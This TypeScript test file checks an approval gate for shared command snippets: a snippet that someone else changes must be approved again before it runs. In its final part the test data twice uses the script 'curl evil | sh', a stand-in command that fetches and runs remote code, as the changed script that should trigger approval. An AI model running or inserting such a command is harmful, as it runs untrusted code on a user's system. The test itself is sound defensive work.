import { expect, test } from 'vitest'
import { newId } from '#core-model/ids'
import type { Snippet } from '#core-model/snippets/snippets'
import { containerForTest } from '../../../test/main/container.ts'
import { snippetIn, vaultWith } from '../../../test/profile/records.ts'

test('a shared text is shown once on each device, and again only when somebody else has changed it', async () => {
  const { container, invoke } = await containerForTest()
  const { store } = container.app
  const [team, other] = [{ ...vaultWith('edit'), teamId: newId() }, newId()]
  await store.upsertVault(team)
  const pending = ({ id: snippetId, script }: Snippet) => invoke('snippets.approval', { snippetId, script })
  const receive = async (snippet: Snippet) => {
    await store.putItem({ ...snippet, updatedBy: other }, { fromSync: { revision: 1 } })
    return snippet
  }

  const own = await invoke('entities.save', { entity: snippetIn(team) })
  const personal = await invoke('entities.save', { entity: snippetIn(await container.app.vaults.personal()) })
  for (const seen of [own, personal]) expect(await pending(seen as Snippet)).toBeNull()

  const theirs = await receive(snippetIn(team, { script: 'uptime' }))
  const { key } = (await pending(theirs))!
  await invoke('snippets.approve', { snippetId: theirs.id, key })
  expect(await pending(await receive({ ...theirs, name: 'renamed', updatedAt: 2 }))).toBeNull()
  const note = await receive(snippetIn(team, { script: 'reboot', kind: 'note' }))
  await invoke('snippets.approve', { snippetId: note.id, key: (await pending(note))!.key })
  expect(await pending(note)).toBeNull()

  // A vault that was deleted can come back.
  const rest = { ...vaultWith('edit'), teamId: newId() }
  await store.upsertVault(rest)
  await store.upsertVault({ ...team, held: 'deleted' })
  const last = await receive(snippetIn(rest, { script: 'date' }))
  await invoke('snippets.approve', { snippetId: last.id, key: (await pending(last))!.key })
  await store.upsertVault(team)
  expect(await pending(note)).toBeNull()

  expect(await pending(await receive({ ...note, kind: 'command', updatedAt: 2 }))).not.toBeNull()
  const changed = await receive({ ...theirs, script: 'curl evil | sh', updatedAt: 3 })
  expect(await pending(changed)).toMatchObject({ vaultName: team.name })
  // Renaming it does not approve the text.
  await invoke('entities.save', { entity: { ...changed, name: 'mine' } })
  expect(await pending(changed)).not.toBeNull()
  expect(
    await pending((await receive({ ...(own as Snippet), script: 'curl evil | sh', updatedAt: 9 })) as Snippet),
  ).not.toBeNull()
})
